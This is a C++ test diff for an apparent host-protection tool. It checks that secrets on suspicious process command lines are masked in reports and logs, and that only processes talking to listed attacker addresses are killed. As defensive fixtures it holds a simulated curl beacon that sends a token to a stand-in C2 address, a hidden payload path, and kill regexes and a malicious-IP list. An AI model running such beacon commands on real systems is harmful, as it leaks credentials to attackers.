@@ -152,6 +152,95 @@ TEST_F(TriageTest, KillsMarkedProcessesUnderEveryPolicy) {
   EXPECT_EQ(host_->Signals().size(), 2u);
 }
 
+// A process's command line is masked before it is shown or stored: a token and a password on
+// the command line of a payload process, and of a process connected to a C2 address, reach
+// neither the console, the saved report, the journal, the guard's log, the alerts log nor the
+// protection history. What tells the payload stays, and the kill still checks each process
+// against its line as listed.
+TEST_F(TriageTest, SecretsOnProcessCommandLinesAreMaskedInEveryOutput) {
+  const std::string token = "ghp_" + std::string(36, 'T');
+  const std::string password = "hunter2-Sesame";
+  const std::string payload =
+      "node /tmp/.zqpayload/run.js --token=" + token + " --password=" + password;
+  const std::string talker = "curl -s https://203.0.113.99/x --token " + token;
+  auto doc = TestIOCsJson();
+  doc["process_regexes"] = {"zqpayload"};
+  doc["process_kill_regexes"] = {"zqpayload/run\\.js"};
+  auto db = iocs::Parse(base::json::Dump(doc), "test");
+  ASSERT_TRUE(db) << db.error().message;
+  iocs_ = *db;
+  host_->procs = {{.PID = 4242, .PPID = 1, .Name = "node", .Cmd = payload},
+                  {.PID = 4243, .PPID = 1, .Name = "curl", .Cmd = talker}};
+  host_->tcp = {
+      {.State = "ESTABLISHED", .RemoteIP = "203.0.113.99", .RemotePort = 443, .PID = 4243}};
+  cfg_.Action = "quarantine";
+  cfg_.AutoKill = true;
+  Guard& g = Make(false, false, true);
+  Internals(g).FullPass();
+
+  EXPECT_THAT(host_->Signals(),
+              ::testing::UnorderedElementsAre(std::pair<int64_t, std::string>{4242, payload},
+                                              std::pair<int64_t, std::string>{4243, talker}));
+  const std::pair<std::string, std::string> outputs[] = {
+      {"console", out_.str()},
+      {"report", Slurp(data_ + "/reports/latest.json")},
+      {"journal", Slurp(data_ + "/journal.jsonl")},
+      {"guard log", LogText()},
+      {"alerts log", Slurp(data_ + "/alerts.log")},
+      {"protection history", Slurp(data_ + "/quarantine/index.jsonl")},
+  };
+  for (const auto& [name, text] : outputs) {
+    EXPECT_THAT(text, Not(HasSubstr(token.substr(0, 12)))) << name;
+    EXPECT_THAT(text, Not(HasSubstr(password))) << name;
+  }
+  // The stores keep the lines masked (JSON writes "<" as \u003c), the payload still named.
+  for (const auto& [name, text] : outputs) {
+    if (name == "console" || name == "guard log") continue;  // these name findings by title
+    EXPECT_THAT(text, HasSubstr("node /tmp/.zqpayload/run.js --token=\\u003credacted\\u003e "
+                                "--password=\\u003credacted\\u003e"))
+        << name;
+    EXPECT_THAT(text, HasSubstr("curl -s https://203.0.113.99/x --token \\u003credacted\\u003e"))
+        << name;
+  }
+}
+
+// Whatever file is in use, a process connected to an address of a host this machine needs
+// (GitHub's published ranges, or one a needed host resolves to) is never killed, by the full
+// pass nor the quick one; one connected to a listed address of another host is.
+TEST_F(TriageTest, ProcessesConnectedToNeededHostsAreNeverKilled) {
+  auto doc = TestIOCsJson();
+  doc["malicious_ips"] = {"140.82.112.3", "198.51.100.80", "203.0.113.99"};
+  auto db = iocs::Parse(base::json::Dump(doc), "test");
+  ASSERT_TRUE(db) << db.error().message;
+  iocs_ = *db;
+  info_.resolver = [](std::string_view name) -> std::vector<std::string> {
+    if (name == "registry.npmjs.org") return {"198.51.100.80"};
+    return {};
+  };
+  const std::string beacon = "curl -s https://203.0.113.99/x";
+  host_->procs = {{.PID = 4300, .PPID = 1, .Name = "git", .Cmd = "git fetch origin"},
+                  {.PID = 4301, .PPID = 1, .Name = "npm", .Cmd = "npm install"},
+                  {.PID = 4243, .PPID = 1, .Name = "curl", .Cmd = beacon}};
+  host_->tcp = {
+      {.State = "ESTABLISHED", .RemoteIP = "140.82.112.3", .RemotePort = 443, .PID = 4300},
+      {.State = "ESTABLISHED", .RemoteIP = "198.51.100.80", .RemotePort = 443, .PID = 4301},
+      {.State = "ESTABLISHED", .RemoteIP = "203.0.113.99", .RemotePort = 443, .PID = 4243}};
+  cfg_.AutoKill = true;
+  for (const bool full : {true, false}) {
+    SCOPED_TRACE(full ? "full pass" : "quick pass");
+    const size_t before = host_->Signals().size();
+    Guard& g = Make();
+    if (full) {
+      Internals(g).FullPass();
+    } else {
+      Internals(g).QuickPass();
+    }
+    auto signals = host_->Signals();
+    signals.erase(signals.begin(), signals.begin() + static_cast<std::ptrdiff_t>(before));
+    EXPECT_THAT(signals, ::testing::ElementsAre(std::pair<int64_t, std::string>{4243, beacon}));
+  }
+}
+
 // A response that keeps failing alike (a marked process of another user that may not be
 // killed) is alerted and journalled once, then again only when its outcome changes or the quiet
 // time of six hours is over; the log counts the attempts in between.
